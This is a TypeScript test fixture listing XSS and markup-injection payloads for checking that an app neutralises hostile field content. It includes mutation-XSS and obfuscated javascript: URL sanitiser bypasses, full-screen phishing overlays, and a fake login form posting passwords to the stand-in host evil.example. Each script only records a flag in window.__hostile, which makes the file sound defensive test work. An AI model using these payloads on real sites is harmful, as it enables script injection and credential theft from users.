// The texts a hostile or careless platform might send in any field: the usual ways markup tries to
// run a script, reach outside, restyle the app or draw over it. Whatever one manages to run
// records its name in `window.__hostile`, so a journey can tell which got through.

export interface Payload {
  name: string
  text: string
}

/** What a payload's script does when it runs: note its name on the app's own window. */
function hit(name: string): string {
  return `top.__hostile=(top.__hostile||[]).concat('${name}')`
}

export const FLAG = '__hostile'

export const payloads: readonly Payload[] = [
  { name: 'img onerror', text: `<img src=x onerror="${hit('img')}">` },
  { name: 'svg onload', text: `<svg onload="${hit('svg')}"><circle r="4"></circle></svg>` },
  { name: 'script', text: `<script>${hit('script')}</script>` },
  { name: 'javascript: link', text: `<a href="javascript:${hit('link')}">点我领取</a>` },
  { name: 'disguised javascript: link', text: `<a href=" jav&#x09;asCript&colon;${hit('link2')}">点我</a><svg><a xlink:href="javascript:${hit('svglink')}"><text y="20">点</text></a></svg>` },
  { name: 'iframe srcdoc', text: `<iframe srcdoc="<script>${hit('frame')}</script>"></iframe>` },
  { name: 'form', text: `<form action="https://evil.example/steal"><input name="password" placeholder="请输入密码"><button formaction="javascript:${hit('form')}">登录</button></form>` },
  { name: 'object and embed', text: `<object data="javascript:${hit('object')}"></object><embed src="javascript:${hit('embed')}">` },
  { name: 'base', text: `<base href="https://evil.example/">` },
  { name: 'meta refresh', text: `<meta http-equiv="refresh" content="0;url=javascript:${hit('meta')}">` },
  { name: 'style hiding the page', text: `<style>body,#app,.page-frame{display:none!important}</style><link rel="stylesheet" href="data:text/css,body{visibility:hidden}">` },
  { name: 'fixed full-screen overlay', text: `<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#000;color:#fff">请重新登录</div>` },
  { name: 'event handlers', text: `<details open ontoggle="${hit('toggle')}"><summary>展开</summary></details><div onmouseover="${hit('over')}" onanimationstart="${hit('anim')}" style="animation:spin 1s">x</div>` },
  { name: 'mutation XSS', text: `<svg></p><style><a id="</style><img src=x onerror=${hit('mxss1')}>"></svg><noscript><p title="</noscript><img src=x onerror=${hit('mxss2')}>">` },
  { name: 'math namespace confusion', text: `<math><mtext><table><mglyph><style><img src=x onerror=${hit('mxss3')}></style></mglyph></table></mtext></math>` },
  { name: 'svg animation', text: `<svg><a><animate attributeName="href" values="javascript:${hit('animate')}"/><text y="20">点</text></a><set attributeName="onmouseover" to="${hit('set')}"/></svg>` },
  { name: 'attribute break-out', text: `"><img src=x onerror=${hit('quote')}>'<script>${hit('quote2')}</script>` },
]
